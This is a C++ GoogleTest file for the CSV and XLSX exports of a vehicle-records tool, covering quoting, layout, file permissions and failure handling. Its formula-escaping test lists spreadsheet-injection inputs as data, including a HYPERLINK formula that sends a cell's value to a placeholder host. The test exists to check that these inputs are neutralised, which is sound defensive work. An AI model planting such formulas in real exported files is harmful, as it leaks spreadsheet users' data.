// The CSV and XLSX exports, read back by Python's csv module and openpyxl as other programs
// would read them.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <string>

#include "DbTestSupport.h"
#include "storage/AtomicFile.h"
#include "storage/FileErrorText.h"
#include "support/SmallFileSystem.h"
#include "support/TempDir.h"
#include "vehicledb/CsvExport.h"
#include "vehicledb/XlsxExport.h"

namespace {

using kvx::ListRow;
using kvx::ListRows;

// Runs a Python script with the file as its argument and parses the JSON it prints.
QJsonDocument Python(const char* script, const QString& file) {
    QProcess python;
    python.setProcessChannelMode(QProcess::ForwardedErrorChannel);
    python.start(QStringLiteral(KVX_PYTHON3),
                 {QStringLiteral("-c"), QString::fromUtf8(script), file});
    python.waitForFinished(30000);
    return QJsonDocument::fromJson(python.readAllStandardOutput());
}

ListRow Listed(const char* vin, const char* iccid, const char* brand, const char* model,
               const char* color) {
    ListRow row;
    row[kvx::colVin] = QString::fromUtf8(vin);
    row[kvx::colDate] = QStringLiteral("07.03.2025 9:05:41");
    row[kvx::colIccid] = QString::fromUtf8(iccid);
    row[kvx::colImei] = QStringLiteral("861234567890123");
    row[kvx::colType] = QStringLiteral("Пассажирский (Class M1)");
    row[kvx::colBrand] = QString::fromUtf8(brand);
    row[kvx::colModel] = QString::fromUtf8(model);
    row[kvx::colColor] = QString::fromUtf8(color);
    row[kvx::colFuel] = QStringLiteral("Бензин, Электричество");
    return row;
}

QByteArray ReadFile(const QString& path) {
    QFile f(path);
    f.open(QIODevice::ReadOnly);
    return f.readAll();
}

const ListRows& Awkward() {
    static const ListRows rows = {
        Listed("XTA21700080123456", "8970101234567890123", "Lada", "Vesta", "Белый"),
        Listed("XTA21700080123457", "", "Lada; \"Niva\"", "Travel", "Серый\r\nметаллик"),
        Listed("X9F00000000000001", "8970", "", "Газель Next", ""),
        Listed("X9F00000000000002", "", "", "", "\"Вишнёвый\""),
    };
    return rows;
}

// Exports the rows to CSV and reads the file back with Python's csv module: one array of fields
// per line.
QJsonArray ExportedCsvLines(const ListRows& rows) {
    kvxtest::TempDir dir;
    const QString path = dir.file(QStringLiteral("export.csv"));
    EXPECT_EQ(kvx::ExportCsv(path, rows), QString());
    return Python(
               "import csv, json, sys\n"
               "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
               "    print(json.dumps(list(csv.reader(f, delimiter=';'))))\n",
               path)
        .array();
}

TEST(CsvExportTest, LayoutOfPlainRows) {
    const ListRows rows = {
        Listed("XTA21700080123456", "8970101234567890123", "Lada", "Vesta", "Белый"),
        Listed("X9F00000000000001", "", "", "Газель Next", "")};
    EXPECT_EQ(kvx::CsvBytes(rows),
              QByteArray("\xEF\xBB\xBF") +
                  QStringLiteral("8970101234567890123;XTA21700080123456;;Lada Vesta;Белый\r\n"
                                 ";X9F00000000000001;;Газель Next;")
                      .toUtf8());
    EXPECT_EQ(kvx::CsvBytes({}), QByteArray("\xEF\xBB\xBF"));
}

// A value holding the separator, a quote or a line break reads back as one field.
TEST(CsvExportTest, AwkwardValuesReadBackByPythonCsv) {
    const QJsonArray lines = ExportedCsvLines(Awkward());
    ASSERT_EQ(lines.size(), qsizetype(Awkward().size()));
    for (qsizetype i = 0; i < lines.size(); ++i) {
        const ListRow& row = Awkward()[size_t(i)];
        const QStringList expected = {row[kvx::colIccid], row[kvx::colVin], QString(),
                                      (row[kvx::colBrand] + u' ' + row[kvx::colModel]).trimmed(),
                                      row[kvx::colColor]};
        QStringList fields;
        for (const auto& field : lines[i].toArray())
            fields << field.toString();
        EXPECT_EQ(fields, expected);
    }
}

// A spreadsheet runs a cell that begins with = + - or @ as a formula (a tab or a carriage return
// in front is dropped first): such a field is written after an apostrophe, which shows it as the
// text it is. Every other field reads back unchanged.
TEST(CsvExportTest, FieldsASpreadsheetWouldRunAsFormulasStartWithAnApostrophe) {
    struct Case {
        const char* value;
        const char* written;  // the field as read back
    };
    const Case cases[] = {
        {"=1+1", "'=1+1"},
        {"=HYPERLINK(\"http://x/?\"&A1;\"Lada\")", "'=HYPERLINK(\"http://x/?\"&A1;\"Lada\")"},
        {"+79001234567", "'+79001234567"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\t=1+1", "'\t=1+1"},
        {"\r=1+1", "'\r=1+1"},
        {"Lada=1", "Lada=1"},
        {" =1+1", " =1+1"},
        {"'quoted", "'quoted"},
        {"", ""},
    };
    ListRows rows;
    for (const Case& c : cases) {
        // The colour is written as it stands; the brand and the model are joined and trimmed.
        ListRow row = Listed("XTA21700080123456", c.value, "Lada", "", c.value);
        row[kvx::colVin] = QString::fromUtf8(c.value);
        rows.push_back(row);
    }
    rows.push_back(Listed("XTA21700080123456", "", "\t=1+1", "Vesta", ""));  // trimmed first
    rows.push_back(Listed("XTA21700080123456", "", "", "-1", ""));

    const QJsonArray lines = ExportedCsvLines(rows);
    ASSERT_EQ(lines.size(), qsizetype(rows.size()));
    for (size_t i = 0; i < std::size(cases); ++i) {
        const QString written = QString::fromUtf8(cases[i].written);
        SCOPED_TRACE(cases[i].value);
        const QJsonArray fields = lines[qsizetype(i)].toArray();
        ASSERT_EQ(fields.size(), 5);
        EXPECT_EQ(fields[0].toString(), written);  // ICCID
        EXPECT_EQ(fields[1].toString(), written);  // VIN
        EXPECT_EQ(fields[2].toString(), QString());
        EXPECT_EQ(fields[4].toString(), written);  // colour
    }
    EXPECT_EQ(lines[qsizetype(std::size(cases))].toArray()[3].toString(),
              QStringLiteral("'=1+1 Vesta"));
    EXPECT_EQ(lines[qsizetype(std::size(cases)) + 1].toArray()[3].toString(),
              QStringLiteral("'-1"));
}

TEST(XlsxExportTest, CellsHeaderFrozenRowAndWidthsReadBackByOpenpyxl) {
    kvxtest::TempDir dir;
    const QString path = dir.file(QStringLiteral("export.xlsx"));
    const ListRow captions = {
        QStringLiteral("VIN"),    QStringLiteral("Дата"),   QStringLiteral("ICCID"),
        QStringLiteral("IMEI"),   QStringLiteral("Тип ТС"), QStringLiteral("Марка"),
        QStringLiteral("Модель"), QStringLiteral("Цвет"),   QStringLiteral("Энергоноситель")};
    // Every character 10 pixels wide, so the widths are known.
    const auto width = [](const QString& text, bool) { return 10.0 * double(text.size()); };
    ASSERT_EQ(kvx::ExportXlsx(path, {QStringLiteral("Лист1"), captions, &Awkward()}, width),
              QString());

    const QJsonDocument read = Python(
        "import json, re, sys, zipfile, openpyxl\n"
        // Control characters are stored escaped (_x000D_ for CR), which Excel undoes and
        // this openpyxl does not.
        "def text(c):\n"
        "    return '' if c is None else re.sub('_x([0-9A-F]{4})_', lambda m: chr(int(m[1], 16)), "
        "c)\n"
        "wb = openpyxl.load_workbook(sys.argv[1])\n"
        "ws = wb.worksheets[0]\n"
        "h = ws.cell(1, 1)\n"
        "print(json.dumps({'sheets': wb.sheetnames, 'freeze': ws.freeze_panes,\n"
        "  'rows': [[text(c) for c in r] for r in ws.iter_rows(values_only=True)],\n"
        "  'widths': [ws.column_dimensions[openpyxl.utils.get_column_letter(i)].width for i in "
        "range(1, 10)],\n"
        "  'bold': [ws.cell(1, i).font.b for i in range(1, 10)] + [ws.cell(2, 1).font.b],\n"
        "  'fill': h.fill.fgColor.rgb, 'locked': h.protection.locked,\n"
        "  'protected': ws.protection.sheet,\n"
        "  'rowElements': "
        "zipfile.ZipFile(sys.argv[1]).read('xl/worksheets/sheet1.xml').count(b'<row ')}))\n",
        path);
    ASSERT_TRUE(read.isObject());
    const QJsonObject o = read.object();
    EXPECT_EQ(o[QStringLiteral("sheets")].toArray(), QJsonArray{QStringLiteral("Лист1")});
    EXPECT_EQ(o[QStringLiteral("freeze")].toString(), QStringLiteral("A2"));
    const QJsonArray rows = o[QStringLiteral("rows")].toArray();
    ASSERT_EQ(rows.size(), qsizetype(Awkward().size()) + 1);
    for (int c = 0; c < kvx::kListColumnCount; ++c)
        EXPECT_EQ(rows[0].toArray()[c].toString(), captions[size_t(c)]);
    for (size_t r = 0; r < Awkward().size(); ++r) {
        for (int c = 0; c < kvx::kListColumnCount; ++c)
            EXPECT_EQ(rows[qsizetype(r) + 1].toArray()[c].toString(), Awkward()[r][size_t(c)]);
    }
    EXPECT_EQ(o[QStringLiteral("bold")].toArray(),
              (QJsonArray{true, true, true, true, true, true, true, true, true, false}));
    EXPECT_EQ(o[QStringLiteral("fill")].toString(), QStringLiteral("FFCCCCCC"));
    EXPECT_TRUE(o[QStringLiteral("locked")].toBool());
    EXPECT_FALSE(o[QStringLiteral("protected")].toBool());
    // The header, the rows and one empty row that closes the table.
    EXPECT_EQ(o[QStringLiteral("rowElements")].toInt(), int(Awkward().size()) + 2);
    // Excel widths in characters of 7 pixels plus 5 pixels of padding: the widest text + 24 px.
    const QJsonArray widths = o[QStringLiteral("widths")].toArray();
    const auto pixels = [&](int column) { return widths[column].toDouble() * 7 + 5; };
    EXPECT_NEAR(pixels(kvx::colVin), 17 * 10 + 24, 7);
    EXPECT_NEAR(pixels(kvx::colFuel), 21 * 10 + 24, 7);  // "Бензин, Электричество"
    EXPECT_NEAR(pixels(kvx::colColor), QStringLiteral("Серый\r\nметаллик").size() * 10 + 24, 7);
}

// Every column of every listed row is a cell holding text, an empty value too: a reader that
// walks the cells of a row finds all nine.
TEST(XlsxExportTest, EmptyValuesAreCellsWithAnEmptyText) {
    kvxtest::TempDir dir;
    const QString path = dir.file(QStringLiteral("export.xlsx"));
    ListRow captions;
    captions.fill(QStringLiteral("C"));
    captions[kvx::colFuel].clear();
    ListRows rows = {Listed("X9F00000000000002", "", "", "", ""), ListRow{}};
    rows[1][kvx::colVin] = QStringLiteral("ÿ þ");  // letters whose UTF-8 is near the mark
    ASSERT_EQ(kvx::ExportXlsx(path, {QStringLiteral("Лист1"), captions, &rows}), QString());

    const QJsonDocument read = Python(
        "import json, re, sys, zipfile, openpyxl\n"
        "xml = zipfile.ZipFile(sys.argv[1]).read('xl/worksheets/sheet1.xml').decode('utf-8')\n"
        "rows = re.findall(r'<row [^>]*?(?:/>|>(.*?)</row>)', xml)\n"
        "cells = [re.findall(r'<c r=\"([A-Z]+)\\d+\"[^>]*?t=\"(\\w+)\"', r) for r in rows]\n"
        "ws = openpyxl.load_workbook(sys.argv[1]).worksheets[0]\n"
        "print(json.dumps({'cells': cells, 'texts': [[c.value for c in r] for r in "
        "ws.iter_rows()]}))\n",
        path);
    ASSERT_TRUE(read.isObject());
    const QJsonArray cells = read[QStringLiteral("cells")].toArray();
    ASSERT_EQ(cells.size(), 4);  // the header, two rows, the closing empty row
    QJsonArray nineTexts;
    for (const char* column : {"A", "B", "C", "D", "E", "F", "G", "H", "I"})
        nineTexts.append(QJsonArray{QLatin1String(column), QStringLiteral("inlineStr")});
    for (int r = 0; r < 3; ++r)
        EXPECT_EQ(cells[r].toArray(), nineTexts) << r;
    EXPECT_TRUE(cells[3].toArray().isEmpty());
    const QJsonArray texts = read[QStringLiteral("texts")].toArray();
    EXPECT_EQ(texts[0].toArray()[kvx::colFuel].toString(QStringLiteral("null")), QString());
    EXPECT_EQ(texts[1].toArray()[kvx::colIccid].toString(QStringLiteral("null")), QString());
    EXPECT_EQ(texts[2].toArray()[kvx::colVin].toString(), QStringLiteral("ÿ þ"));
    EXPECT_EQ(texts[2].toArray()[kvx::colDate].toString(QStringLiteral("null")), QString());
}

TEST(XlsxExportTest, InvalidSheetNameFallsBack) {
    kvxtest::TempDir dir;
    const QString path = dir.file(QStringLiteral("export.xlsx"));
    ASSERT_EQ(kvx::ExportXlsx(path, {QStringLiteral("Sheet[1]"), {}, &Awkward()}), QString());
    const QJsonDocument read = Python(
        "import json, sys, openpyxl\n"
        "print(json.dumps(openpyxl.load_workbook(sys.argv[1]).sheetnames))\n",
        path);
    EXPECT_EQ(read.array(), QJsonArray{QStringLiteral("Лист1")});
}

// A folder the user may not write into: the error is reported and no file, whole or partial,
// appears; an old file in a writable folder survives a failed export.
TEST(ExportFailureTest, UnwritableFolderLeavesNoFile) {
    const kvxtest::ProbeSandbox sandbox(QStringLiteral(KVX_PROBE));
    const QString locked = sandbox.file(QStringLiteral("locked/x"));
    QFile::remove(locked);
    const QString folder = QFileInfo(locked).absolutePath();
    QFile::setPermissions(folder, QFile::ReadOwner | QFile::ExeOwner | QFile::ReadGroup |
                                      QFile::ExeGroup | QFile::ReadOther | QFile::ExeOther);
    for (const char* kind : {"csv", "xlsx"}) {
        SCOPED_TRACE(kind);
        const QString path = folder + QStringLiteral("/export.") + QLatin1String(kind);
        QString output;
        EXPECT_EQ(sandbox.Run({QLatin1String(kind), path}, output), 1);
        EXPECT_TRUE(output.startsWith(QStringLiteral("error: "))) << output.toStdString();
        EXPECT_GT(output.trimmed().size(), 8);
        EXPECT_TRUE(QDir(folder)
                        .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot)
                        .isEmpty());
    }
}

// A file the user may write in someone else's folder: one where they may not create files, and a
// shared one (sticky, open to all) where they may create files but not rename over another's.
// Both exports rewrite the file itself (the same file, with the access it had) and leave nothing
// else behind.
TEST(ExportFailureTest, AWritableFileInAFolderOfSomeoneElseIsRewritten) {
    const kvxtest::ProbeSandbox sandbox(QStringLiteral(KVX_PROBE));
    const auto anyone = QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup |
                        QFile::WriteGroup | QFile::ReadOther | QFile::WriteOther;
    const struct {
        const char* folder;
        mode_t mode;
    } folders[] = {
        {"no-new-files", 0555},
        {"shared", 01777},
    };
    std::string skipped;
    for (const auto& f : folders) {
        SCOPED_TRACE(f.folder);
        // Only another user's file makes the shared folder refuse the rename (one's own is
        // replaced there as anywhere): the probe runs as nobody over root's file.
        if ((f.mode & S_ISVTX) != 0 && ::geteuid() != 0) {
            skipped = "the shared folder needs a file of another user, which only root can make";
            continue;
        }
        const QString folder =
            QFileInfo(sandbox.file(QLatin1String(f.folder) + QStringLiteral("/x"))).absolutePath();
        const QByteArray native = QFile::encodeName(folder);
        for (const char* kind : {"csv", "xlsx"}) {
            SCOPED_TRACE(kind);
            const QString path = folder + QStringLiteral("/export.") + QLatin1String(kind);
            ASSERT_EQ(::chmod(native.constData(), 0755), 0);
            {
                QFile old(path);
                ASSERT_TRUE(old.open(QIODevice::WriteOnly));
                old.write(QByteArray(100000, 'o'));
            }
            QFile::setPermissions(path, anyone);
            struct stat old {};
            ASSERT_EQ(::stat(QFile::encodeName(path).constData(), &old), 0);
            ASSERT_EQ(::chmod(native.constData(), f.mode), 0);
            QString output;
            EXPECT_EQ(sandbox.Run({QLatin1String(kind), path}, output), 0) << output.toStdString();
            EXPECT_EQ(output.trimmed(), QStringLiteral("ok"));
            const QByteArray written = ReadFile(path);
            if (QLatin1String(kind) == QLatin1String("csv")) {
                ListRows rows(3);
                rows[0][kvx::colVin] = QStringLiteral("XTA21700080123456");
                EXPECT_EQ(written, kvx::CsvBytes(rows));
            } else {
                EXPECT_TRUE(written.startsWith("PK\x03\x04"));
                EXPECT_FALSE(written.contains('o' + QByteArray(100, 'o')));
            }
            struct stat st {};
            ASSERT_EQ(::stat(QFile::encodeName(path).constData(), &st), 0);
            EXPECT_EQ(st.st_ino, old.st_ino);
            EXPECT_EQ(st.st_mode & 07777, 0666u);
        }
        EXPECT_EQ(QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
                  QStringList({"export.csv", "export.xlsx"}));
        ::chmod(native.constData(), 0755);
    }
    if (!skipped.empty())
        GTEST_SKIP() << skipped;
}

// An export killed while it writes leaves its temporary file, as private as the file it was to
// replace. A save of another instance passes it by while the export runs; once it is dead and
// the file old, the next export removes it.
TEST(ExportFailureTest, AKilledExportsLeftoverGoesWithTheNextExport) {
    kvxtest::TempDir dir;
    const QString path = dir.write(QStringLiteral("export.csv"), "old contents");
    ASSERT_TRUE(QFile::setPermissions(path, QFile::ReadOwner | QFile::WriteOwner));
    QProcess held;
    held.start(QStringLiteral(KVX_PROBE), {QStringLiteral("hold"), path});
    QByteArray said;
    for (int i = 0; i < 300 && !said.contains('\n'); ++i) {
        held.waitForReadyRead(100);
        said += held.readAllStandardOutput();
    }
    ASSERT_TRUE(said.startsWith("holding ")) << said.constData();
    const QString leftover = QFile::decodeName(said.mid(8).trimmed());
    EXPECT_TRUE(kvx::IsTemporaryOf(QFileInfo(leftover).fileName(), QStringLiteral("export.csv")));
    const auto age = [&] {
        QFile file(leftover);
        ASSERT_TRUE(file.open(QIODevice::ReadWrite));
        ASSERT_TRUE(file.setFileTime(QDateTime::currentDateTime().addSecs(-3600),
                                     QFileDevice::FileModificationTime));
    };
    age();

    const ListRows rows = {Listed("XTA21700080123456", "8970", "Lada", "Vesta", "")};
    ASSERT_EQ(kvx::ExportCsv(path, rows), QString());
    EXPECT_TRUE(QFile::exists(leftover));

    held.kill();
    ASSERT_TRUE(held.waitForFinished(30000));
    EXPECT_EQ(ReadFile(leftover), QByteArray("the first half"));
    EXPECT_EQ(QFileInfo(leftover).permissions() &
                  ~(QFile::ReadOwner | QFile::WriteOwner | QFile::ReadUser | QFile::WriteUser),
              QFile::Permissions());
    age();
    ASSERT_EQ(kvx::ExportXlsx(path, {QStringLiteral("Лист1"), {}, &rows}), QString());
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList({"export.csv"}));
    EXPECT_TRUE(ReadFile(path).startsWith("PK\x03\x04"));
}

// A full disk under either export: the reason names it in the interface language, the system's
// text in brackets, and the old file stays whole with nothing left beside it.
TEST(ExportFailureTest, AFullDiskIsNamedInTheInterfaceLanguage) {
    if (::geteuid() != 0)
        GTEST_SKIP() << "mounting a small file system needs root";
    kvxtest::TempDir dir;
    const kvxtest::SmallFileSystem disk(dir.file(QStringLiteral("disk")), 256);
    if (!disk.ok())
        GTEST_SKIP() << disk.why();
    ListRows rows;
    for (int i = 0; i < 2000; ++i)
        rows.push_back(Listed("XTA21700080123456", "8970101234567890123", "Lada", "Vesta",
                              QByteArray::number(i).constData()));
    for (const char* kind : {"csv", "xlsx"}) {
        SCOPED_TRACE(kind);
        const QString path =
            dir.write(QStringLiteral("disk/export.") + QLatin1String(kind), "old contents");
        disk.Fill(QStringLiteral("filler"));
        const QString error = QLatin1String(kind) == QLatin1String("csv")
                                  ? kvx::ExportCsv(path, rows)
                                  : kvx::ExportXlsx(path, {QStringLiteral("Лист1"), {}, &rows});
        EXPECT_EQ(error, kvx::FileErrorText(ENOSPC, kvx::FileAccess::Write)) << error.toStdString();
        EXPECT_EQ(ReadFile(path), QByteArray("old contents"));
        EXPECT_EQ(QDir(dir.file(QStringLiteral("disk")))
                      .entryList(QDir::Files | QDir::Hidden, QDir::Name),
                  QStringList({QStringLiteral("export.") + QLatin1String(kind), "filler"}));
        QFile::remove(path);
        QFile::remove(dir.file(QStringLiteral("disk/filler")));
    }
}

TEST(ExportFailureTest, OldFileSurvivesAFailedExport) {
    kvxtest::TempDir dir;
    const QString path = dir.write(QStringLiteral("export.xlsx"), "old contents");
    ListRows tooLong = {Listed("A", "", "", "", "")};
    tooLong[0][kvx::colFuel] = QString(40000, u'x');  // beyond a cell's 32767 characters
    EXPECT_FALSE(kvx::ExportXlsx(path, {QStringLiteral("Лист1"), {}, &tooLong}).isEmpty());
    EXPECT_EQ(ReadFile(path), QByteArray("old contents"));
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).size(), 1);
}

}  // namespace

// A target the user made read-only (no write bit at all) is left alone by both exports, whoever
// runs the tool, and the reason is given.
TEST(ExportFailureTest, AReadOnlyTargetIsNotReplaced) {
    kvxtest::TempDir dir;
    const ListRows rows = {Listed("A", "", "", "", "")};
    for (const char* kind : {"csv", "xlsx"}) {
        SCOPED_TRACE(kind);
        const QString path =
            dir.write(QStringLiteral("kept.") + QLatin1String(kind), "old contents");
        QFile::setPermissions(path, QFile::ReadOwner | QFile::ReadGroup | QFile::ReadOther);
        const QString error = QLatin1String(kind) == QLatin1String("csv")
                                  ? kvx::ExportCsv(path, rows)
                                  : kvx::ExportXlsx(path, {QStringLiteral("Лист1"), {}, &rows});
        EXPECT_TRUE(error.contains(QString::fromUtf8("только для чтения"))) << error.toStdString();
        EXPECT_EQ(ReadFile(path), QByteArray("old contents"));
    }
}
